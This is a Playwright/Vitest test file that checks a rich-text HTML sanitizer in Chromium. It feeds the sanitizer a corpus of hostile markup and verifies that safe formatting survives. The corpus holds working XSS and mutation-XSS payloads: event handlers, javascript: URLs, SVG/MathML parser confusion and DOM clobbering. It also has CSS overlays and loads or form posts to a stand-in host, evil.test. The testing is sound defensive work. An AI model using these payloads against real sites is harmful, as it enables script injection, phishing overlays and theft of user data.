/*
 * Bundles the sanitizer into a single HTML string and serves it to Chromium from a made-up origin
 * by intercepting requests, so no web server is involved. One browser serves the whole run, and
 * each test opens its own context through openSandbox. For each sample, show loads the page anew
 * and inserts the sanitized markup; only then may the page be inspected, because the checks read
 * what is left after that wait. The hostile samples share one test that gathers the faults of all
 * before it asserts, while each sample of kept formatting is a test of its own.
 */
import { resolve } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildComponentPage } from './componentPage.ts';
import { launchChromium } from './harness.ts';

/**
 * The rich-text sanitizer in Chromium, whose parser is the one that counts:
 * each piece of hostile markup is sanitized, put into a block of rich text
 * inside a dialog under a fixed top bar, and must leave nothing running, no
 * navigation, no request to another host, the bar and the dialog's button
 * visible and on top, no name of the app's taken, and the page answering.
 */

const ORIGIN = 'http://app.test';

/** Hostile markup, by what it tries. Each payload that ran would set `__ran` (or call `alert`). */
const CORPUS: Array<[string, string]> = [
  // Event handlers.
  ['onerror on a picture', '<img src="/missing.png" onerror="__ran=1">'],
  ['onload on the body', '<body onload="__ran=1">ok</body>'],
  ['onmouseover and onclick', '<div onmouseover="__ran=1" onclick="__ran=1">ok</div>'],
  ['ontoggle on open details', '<details open ontoggle="__ran=1"><summary>ok</summary></details>'],
  ['onfocus with autofocus', '<input autofocus onfocus="__ran=1">'],
  ['onanimationstart with an animation', '<style>@keyframes k{}</style><p style="animation-name:k" onanimationstart="__ran=1">ok</p>'],
  ['onstart on a marquee', '<marquee onstart="__ran=1">ok</marquee>'],
  ['onerror on a video source', '<video><source onerror="__ran=1"></video>'],
  ['a broken-out attribute', '<img src=x" onerror="__ran=1">ok'],
  ['a handler with odd case and a slash', '<IMG SRC=/x.png/ONERROR=__ran=1>'],
  ['a script element', '<p>ok</p><script>__ran=1</script>'],
  ['a script element split by a comment', '<scr<!-- -->ipt>__ran=1</script>'],
  // Script addresses in every attribute that carries an address.
  ['href', '<a href="javascript:__ran=1">ok</a>'],
  ['href with odd case, spaces and entities', '<a href=" JaVa&#x09;ScRiPt&colon;__ran=1">ok</a>'],
  ['href as a data address', '<a href="data:text/html,<script>parent.__ran=1</script>">ok</a>'],
  ['href as vbscript', '<a href="vbscript:msgbox(1)">ok</a>'],
  ['src', '<img src="javascript:__ran=1">'],
  ['srcset', '<img srcset="javascript:__ran=1 1x, http://evil.test/a.png 2x">'],
  ['action', '<form action="javascript:__ran=1"><input type="submit"></form>'],
  ['formaction', '<button formaction="javascript:__ran=1">ok</button>'],
  ['xlink:href in SVG', '<svg><a xlink:href="javascript:__ran=1"><text y="20">ok</text></a></svg>'],
  ['xlink:href in MathML', '<math><maction actiontype="statusline" xlink:href="javascript:__ran=1">ok</maction></math>'],
  ['poster', '<video poster="javascript:__ran=1"></video>'],
  ['data of an object', '<object data="javascript:__ran=1"></object>'],
  ['src of an embed', '<embed src="javascript:__ran=1">'],
  ['src of an iframe', '<iframe src="javascript:parent.__ran=1"></iframe>'],
  ['background of a table', '<table background="javascript:__ran=1"><tr><td>ok</td></tr></table>'],
  // SVG and MathML namespace confusion.
  ['a script inside SVG', '<svg><script>__ran=1</script></svg>'],
  ['onload on SVG', '<svg onload="__ran=1"><circle r="1"/></svg>'],
  ['an SVG animation that begins', '<svg><animate onbegin="__ran=1" attributeName="x" dur="1s"/></svg>'],
  ['an SVG set of a link to a script', '<svg><a><set attributeName="href" to="javascript:__ran=1"/><text y="20">ok</text></a></svg>'],
  ['a picture inside a foreignObject', '<svg><foreignObject><img src="/x.png" onerror="__ran=1"></foreignObject></svg>'],
  ['a style element inside SVG', '<svg><style><img src="/x.png" onerror="__ran=1"></style></svg>'],
  ['a style element inside MathML', '<math><mtext><style><img src="/x.png" onerror="__ran=1"></style></mtext></math>'],
  ['a MathML table with a glyph and a style', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__ran=1&gt;">'],
  ['forms nested through MathML', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__ran=1>'],
  ['SVG closed by a paragraph end', '<svg></p><style><a id="</style><img src=1 onerror=__ran=1>">'],
  // Mutation XSS through elements whose content parses differently.
  ['noscript', '<noscript><p title="</noscript><img src=x onerror=__ran=1>"></noscript>'],
  ['template', '<template><img src=x onerror=__ran=1></template>ok'],
  ['style', '<style><img src=x onerror=__ran=1></style>ok'],
  ['textarea', '<textarea><img title="</textarea><img src=x onerror=__ran=1>"></textarea>'],
  ['title and xmp', '<title><img src=x onerror=__ran=1></title><xmp><img src=x onerror=__ran=1></xmp>'],
  // DOM clobbering of names that the app uses.
  ['ids of the app', '<a id="cards">x</a><div id="about"></div><div id="bizhome"></div><div id="app"></div><div id="message-list"></div>'],
  ['names of the page', '<img name="kolvita"><img name="getElementById"><form name="cookie"></form><a name="location">x</a>'],
  ['the side menu\'s class', '<p class="navopen">ok</p>'],
  ['classes of the dialogs', '<div class="modal-footer modal-backdrop top-bar btn">ok</div>'],
  // CSS: overlays, hiding, animation and foreign loads.
  ['a fixed overlay', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Your session expired</div>'],
  ['an absolute overlay lifted by inset', '<div style="position:absolute;inset:-500px 0 0 0;z-index:99;background:red">x</div>'],
  ['a sticky header', '<div style="position:sticky;top:0;z-index:99;height:100vh;background:red">x</div>'],
  ['a transform that blows up the box', '<div style="transform:scale(50);background:red">x</div>'],
  ['a negative margin that lifts the box', '<div style="margin-top:-2000px;height:3000px;background:red">x</div>'],
  ['a huge font', '<div style="font-size:3000px;line-height:1">X</div>'],
  ['an open dialog', '<dialog open style="position:fixed;inset:0">x</dialog>'],
  ['a popover', '<div popover="manual" id="p">x</div><button popovertarget="p">ok</button>'],
  ['a style element that hides everything', 'x<style>*{display:none!important}</style>'],
  ['a style element that hides the buttons', 'x<style>button,.top-bar{visibility:hidden!important}</style>'],
  ['a style element first', '<style>body{display:none}</style>x'],
  ['an endless animation on everything', 'x<style>@keyframes s{to{transform:rotate(360deg)}}*{animation:s .1s infinite}</style>'],
  ['an endless inline animation and transition', '<p style="animation:s .1s infinite;transition:all 1s">x</p>'],
  ['@import', 'x<style>@import url(http://evil.test/a.css);</style>'],
  ['@font-face', '<style>@font-face{font-family:f;src:url(http://evil.test/f.woff)}</style><p style="font-family:f">x</p>'],
  ['a background picture', '<p style="background:url(http://evil.test/bg.png) red">x</p>'],
  ['an image-set', '<p style="background-image:image-set(url(http://evil.test/i.png) 1x)">x</p>'],
  ['a cursor, a list marker, a border and a mask picture', '<ul style="list-style-image:url(http://evil.test/l.png);cursor:url(http://evil.test/c.png),auto;border-image:url(http://evil.test/b.png) 30;mask-image:url(http://evil.test/m.png)"><li>x</li></ul>'],
  ['an escaped url', '<p style="background-image:u\\72l(http://evil.test/e.png)">x</p>'],
  ['expression and behavior', '<p style="width:expression(__ran=1);behavior:url(http://evil.test/b.htc)">x</p>'],
  ['a style sheet link', '<link rel="stylesheet" href="http://evil.test/x.css">x'],
  ['a preload and a prefetch', '<link rel="preload" as="image" href="http://evil.test/p.png"><link rel="prefetch" href="http://evil.test/f">x'],
  ['a poster from another host', '<video poster="http://evil.test/poster.png"></video>'],
  ['a picture inside SVG', '<svg><image href="http://evil.test/i.png"/></svg>'],
  // Navigation.
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=http://evil.test/">x'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>'],
  ['base href', '<base href="http://evil.test/"><img src="/x.png">'],
  ['a form that submits itself', '<form action="http://evil.test/collect" method="post"><input name="card" value="1"><button>Send</button></form>'],
];

/** What must stay: formatting, links, pictures and line breaks, and the one class the dialogs style. */
const KEEPS: Array<[string, string, string, Record<string, string>?]> = [
  ['a paragraph with a bold word', '<p>Hi <b>there</b></p>', 'p > b'],
  ['a link to the web', '<a href="https://levinsky.example/menu">menu</a>', 'a[href="https://levinsky.example/menu"]'],
  ['a mail and a phone link', '<a href="mailto:a@b.example">m</a><a href="tel:+97235550107">t</a>', 'a[href^="mailto:"] ~ a[href^="tel:"]'],
  ['a picture with its text', '<img src="/cake.png" alt="Cake">', 'img[src="/cake.png"][alt="Cake"]'],
  ['a picture without text gets an empty one', '<img src="/cake.png">', 'img[src="/cake.png"][alt=""]'],
  ['a line break', 'one<br>two', 'br'],
  ['a list', '<ul><li>a</li></ul>', 'ul > li'],
  ['a table', '<table border="1"><tr><td colspan="2">b</td></tr></table>', 'table[border="1"] td[colspan="2"]'],
  ['old font markup', '<font color="#ff0000" size="5" face="serif">x</font>', 'font[color="#ff0000"][size="5"]'],
  [
    'colour, weight, style, alignment and decoration',
    '<p style="color:#ff0000;background-color:#ffff00;font-weight:bold;font-style:italic;text-align:center;text-decoration:underline">x</p>',
    'p',
    { color: 'rgb(255, 0, 0)', backgroundColor: 'rgb(255, 255, 0)', fontWeight: '700', fontStyle: 'italic', textAlign: 'center', textDecorationLine: 'underline' },
  ],
  ['a modest font size', '<span style="font-size:20px">x</span>', 'span', { fontSize: '20px' }],
  ['a font size past reason falls back', '<span style="font-size:400px">x</span>', 'span', { fontSize: '16px' }],
  ['the colour of a box that also asked to be fixed', '<div style="color:#008000;position:fixed;top:0">x</div>', 'div', { color: 'rgb(0, 128, 0)', position: 'static' }],
  ['the awarded-points line keeps its class, no other', '<span class="pointsAwarded navopen">+10</span>', 'span.pointsAwarded:not(.navopen)'],
];

/**
 * The dialog starts at 60 px, below the 44 px bar, and may grow to 700 px in a window 780 px high
 * before it scrolls. Its z-index of 1050 lies above the bar's 10, so markup that escapes its box
 * inside the dialog can really cover the bar, which the hit test in faultsInPage would then
 * notice. The 16 px body font is also the size that the fallback sample expects.
 */
const PAGE_STYLE = `
body { margin: 0; font: 16px/1.4 sans-serif; }
.top-bar { position: fixed; top: 0; inset-inline: 0; height: 44px; background: #e8512e; z-index: 10; }
.dialog { position: fixed; top: 60px; inset-inline: 10px; max-height: calc(100vh - 80px); overflow-y: auto; z-index: 1050; background: #fff; }
#ok { display: block; width: 100%; height: 44px; }
`;

let browser: Browser;
let pageHtml: string;

beforeAll(async () => {
  const built = await buildComponentPage(resolve(import.meta.dirname, 'richTextPage.ts'));
  // Styles and script are placed inline, so the page needs no second request. Both style sources
  // share one style element, which is why faultsInPage expects exactly one style sheet. The script
  // comes after the host and the button, so both exist when it runs.
  pageHtml = `<!doctype html><html><head><meta charset="utf-8"><style>${built.css}${PAGE_STYLE}</style></head><body>
<header class="top-bar">Kolvita</header>
<div class="dialog"><div id="host" class="rich-text"></div><button id="ok" type="button">Ok</button></div>
<script>${built.js}</script></body></html>`;
  browser = await launchChromium();
});

// The browser is still undefined when building the page failed, hence the optional call.
afterAll(() => browser?.close());

/**
 * One browser context with its page and what was caught there. The two arrays are live: the
 * handlers in openSandbox keep adding to the same objects, so a caller clears them by setting
 * their length to 0 and must not replace them.
 */
interface Sandbox {
  page: Page;
  /** Requests to any host but the page's, and alert boxes. */
  foreign: string[];
  alerts: string[];
  close(): Promise<void>;
}

async function openSandbox(): Promise<Sandbox> {
  const context = await browser.newContext({ viewport: { width: 390, height: 780 } });
  const foreign: string[] = [];
  const alerts: string[] = [];
  // Registered on the context before the page exists, so the first load already passes through it.
  await context.route('**/*', (route) => {
    const url = route.request().url();
    // The slash after the origin matters: without it a host whose name merely begins with app.test
    // would count as the page's own. A foreign address is noted before it is aborted, so the
    // attempt shows even though nothing is loaded.
    if (!url.startsWith(ORIGIN + '/')) {
      foreign.push(url);
      return route.abort();
    }
    // Any other path on the page's own origin gets a 404. Pictures such as /x.png therefore fail,
    // which is what would fire an onerror handler that had survived.
    return url === ORIGIN + '/' ? route.fulfill({ contentType: 'text/html', body: pageHtml }) : route.fulfill({ status: 404, body: '' });
  });
  const page = await context.newPage();
  // With a listener set, Playwright leaves dialogs to it, and an alert left open would block the
  // page, so each one is noted and then dismissed.
  page.on('dialog', (dialog) => {
    alerts.push(dialog.message());
    void dialog.dismiss();
  });
  return { page, foreign, alerts, close: () => context.close() };
}

/** Sanitizes and shows the markup, then gives late effects (pictures failing, a refresh, a toggle) their moment. */
async function show(page: Page, html: string): Promise<void> {
  // A fresh document for each sample drops what the last one left: a `__ran` that was set, added
  // elements and styles, or a navigation elsewhere.
  await page.goto(ORIGIN + '/');
  await page.evaluate((markup) => {
    const host = document.getElementById('host')!;
    // Assigning innerHTML parses the sanitizer's output once more, and markup that changes its
    // meaning on a second parse would show itself here. Script elements inserted this way do not
    // run, but handlers such as onerror on a picture do, so the samples with handlers are real
    // trials.
    host.innerHTML = (window as unknown as { sanitizeRichText(h: string): string }).sanitizeRichText(markup);
  }, html);
  // Waits 150 ms and then for a frame, so the checks see a page that has been laid out again after
  // late events.
  await page.evaluate(() => new Promise<void>((done) => setTimeout(() => requestAnimationFrame(() => done()), 150)));
}

/** Everything the markup must not have done, read in the page. */
function faultsInPage(origin: string): string[] {
  // Playwright sends this function to the page as text, so its body can use only browser globals
  // and its argument; that is why the origin is passed in and not read from the constant. It
  // collects faults instead of stopping at the first, and an empty list means the sample passed.
  const faults: string[] = [];
  const w = window as unknown as Record<string, unknown>;
  // Payloads assign `__ran` as a global, so it stays undefined for as long as none has run.
  if (w.__ran !== undefined) faults.push('a script ran');
  if (location.href !== origin + '/') faults.push('navigated to ' + location.href);
  if (document.baseURI !== origin + '/') faults.push('base address is ' + document.baseURI);
  // The one sheet allowed is the page's own; a style element kept from the markup would make it
  // two.
  if (document.styleSheets.length !== 1) faults.push(`${document.styleSheets.length} style sheets`);
  // getAnimations covers running CSS transitions as well as keyframe animations, anywhere in the
  // document.
  if (document.getAnimations().length > 0) faults.push('an animation runs');

  // Tests what a finger would hit at the middle of the element. For the top bar, 390 by 44 px,
  // that is the point 195, 22. An overlay there is hit instead, an element with `visibility:
  // hidden` is not hit at all, and one with `display: none` has an empty box; each case gives
  // false. A hit on a descendant counts as the element itself.
  const onTop = (selector: string) => {
    const element = document.querySelector(selector);
    if (!(element instanceof HTMLElement)) return false;
    // Long content can push the button out of the dialog's visible part, and elementFromPoint
    // finds nothing outside the window, so the element is scrolled into view before it is
    // measured.
    element.scrollIntoView({ block: 'nearest' });
    const box = element.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return box.width > 0 && box.height > 0 && hit !== null && element.contains(hit);
  };
  if (!onTop('.top-bar')) faults.push('the top bar is covered or gone');
  if (!onTop('#ok')) faults.push('the dialog button is covered or gone');

  // The test page itself uses none of these ids, so a match can only come from the markup.
  for (const id of ['cards', 'about', 'bizhome', 'app', 'message-list', 'p']) if (document.getElementById(id)) faults.push('an element takes the id ' + id);
  // The page has a header of class top-bar itself, so that class is looked for only inside the
  // host.
  if (document.querySelector('.navopen, .modal-footer, .modal-backdrop, #host .top-bar, #host .btn')) faults.push('a class of the app is taken');
  // Browsers let a named picture or form replace a member of `document` and appear as a global on
  // `window`. With a kept `<form name="cookie">`, document.cookie would be an element and no
  // longer a string.
  if (typeof document.getElementById !== 'function' || typeof document.cookie !== 'string' || w.kolvita !== undefined) faults.push('a name of the page is shadowed');

  const host = document.getElementById('host')!;
  // Elements that must not survive at all, whatever their attributes. The query also finds them
  // when they are nested deep inside kept markup.
  const active = host.querySelectorAll('script, style, link, meta, base, iframe, object, embed, svg, math, form, input, button, textarea, template, noscript, dialog, video, details, [popover]');
  if (active.length > 0) faults.push('kept ' + [...active].map((e) => e.localName).join(', '));
  for (const element of host.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name)) faults.push(`kept ${name} on ${element.localName}`);
      // Leading white space and letter case are allowed for, so ` JavaScript:` is caught. Among
      // data addresses only those of a text type count, so one that starts with data:image does
      // not.
      if (/^(?:href|src)$/.test(name) && /^\s*(?:javascript|vbscript|data:text)/i.test(value)) faults.push(`kept ${name}=${value}`);
    }
    const style = getComputedStyle(element);
    // Computed values are compared, so it makes no difference how a style was written. A top
    // margin of -2000px parses to -2000 and is a fault, a font of 3000px exceeds the limit of 40,
    // and a span of 20px passes.
    const moved = style.position !== 'static' || style.transform !== 'none' || style.zIndex !== 'auto' || parseFloat(style.marginTop) < 0 || parseFloat(style.fontSize) > 40;
    if (moved) faults.push(`${element.localName} is moved or sized out of its flow`);
    // The four picture properties compute to `none` when unset. A cursor has a keyword such as
    // `auto` instead, so it is searched for an address. This finds a kept picture even where the
    // browser never asked for it.
    if ([style.backgroundImage, style.listStyleImage, style.borderImageSource, style.maskImage].some((v) => v !== 'none') || style.cursor.includes('url(')) {
      faults.push(`${element.localName} asks for a picture through its style`);
    }
  }
  return faults;
}

/** Whether the page answers a frame within the time a member would wait. */
async function answers(page: Page): Promise<boolean> {
  // The limit of 2000 ms is timed in the test process, not in the page, so it also runs out when
  // the page's main thread is stuck and its own timers stand still.
  const frame = page.evaluate(() => new Promise<boolean>((done) => requestAnimationFrame(() => done(true))));
  return Promise.race([frame, new Promise<boolean>((done) => setTimeout(() => done(false), 2000))]);
}

describe('hostile rich text in Chromium', () => {
  it('runs nothing, goes nowhere, loads nothing from elsewhere, covers nothing, takes no name and keeps the page answering', async () => {
    // One context serves the whole corpus; show's reload and the two resets below keep the samples
    // apart.
    const sandbox = await openSandbox();
    try {
      const failures: Array<[string, string[]]> = [];
      for (const [title, html] of CORPUS) {
        // Cleared before the sample is shown, so that requests and alerts caught from here on are
        // reported under its title.
        sandbox.foreign.length = 0;
        sandbox.alerts.length = 0;
        await show(sandbox.page, html);
        // The checks inside the page come first, then what the handlers caught while the sample
        // was shown, and last whether a frame still arrives.
        const faults = [
          ...(await sandbox.page.evaluate(faultsInPage, ORIGIN)),
          ...sandbox.foreign.map((url) => 'asked another host for ' + url),
          ...sandbox.alerts.map((text) => 'alert ' + text),
          ...((await answers(sandbox.page)) ? [] : ['the page stopped answering']),
        ];
        if (faults.length > 0) failures.push([title, faults]);
      }
      // Compared once after the loop, so a single run lists each failing sample with its faults.
      expect(failures).toEqual([]);
    } finally {
      await sandbox.close();
    }
  });
});

describe('formatting that stays', () => {
  it.each(KEEPS)('%s', async (_title, html, selector, style) => {
    const sandbox = await openSandbox();
    try {
      await show(sandbox.page, html);
      // Gives undefined when nothing matches, and otherwise only the computed properties that the
      // sample names, so the two outcomes stay distinct even for a sample without styles.
      const seen = await sandbox.page.evaluate(
        ([sel, names]) => {
          // Each part of a selector list needs the host in front of it: `p, b` becomes `#host p,
          // #host b`. Otherwise the later parts could match the page's own elements. A selector
          // without a comma, such as `p > b`, simply becomes `#host p > b`.
          const element = document.querySelector('#host ' + sel.split(', ').join(', #host '));
          if (!element) return undefined;
          const computed = getComputedStyle(element) as unknown as Record<string, string>;
          // Computed styles come in the browser's own notation, which is why the samples expect
          // `rgb(255, 0, 0)` for #ff0000 and `700` for bold.
          return Object.fromEntries(names.map((name) => [name, computed[name]]));
        },
        [selector, Object.keys(style ?? {})] as const,
      );
      // Checked first so that a missing element is reported with its selector and not as a
      // difference in styles.
      expect(seen, 'nothing matches ' + selector).toBeDefined();
      // Without expected styles both sides are an empty object, and the match alone decides.
      expect(seen).toEqual(style ?? {});
    } finally {
      // Runs after a failed check too, so no context stays open in the shared browser.
      await sandbox.close();
    }
  });
});
